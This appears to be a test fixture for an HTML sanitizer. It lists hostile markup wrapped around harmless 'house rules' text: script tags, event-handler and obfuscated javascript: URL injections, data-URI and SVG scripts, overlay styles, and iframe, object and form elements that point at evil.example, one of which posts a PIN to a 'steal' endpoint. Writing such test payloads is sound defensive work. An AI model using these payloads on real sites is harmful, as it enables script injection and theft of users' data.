/** Server HTML that tries to run script, load frames, post forms or restyle the page. */
export const HOSTILE_HTML = [
  '<p>House rules</p>',
  '<script>window.__pwned = "script"</script>',
  '<img src="x" onerror="window.__pwned = \'img\'">',
  '<p onclick="window.__pwned = \'click\'" onmouseover="window.__pwned = \'hover\'">Quiet hours 22-8</p>',
  '<a href="javascript:window.__pwned = \'link\'">Tap me</a>',
  '<a href="JaVaScRiPt&colon;window.__pwned=1">Tap me too</a>',
  '<a href="data:text/html,<script>window.__pwned=1</script>">Data</a>',
  '<iframe src="https://evil.example/frame" onload="window.__pwned = \'frame\'"></iframe>',
  '<form action="https://evil.example/steal" method="post"><input name="pin" value="1234"><button>Send</button></form>',
  '<style>body { display: none } p { color: red }</style>',
  '<div style="position:fixed;inset:0;background:red">Covered</div>',
  '<svg><script>window.__pwned = "svg"</script></svg>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y">',
  '<a href="https://vesk.app/Rules">Full rules</a>',
].join('\n');
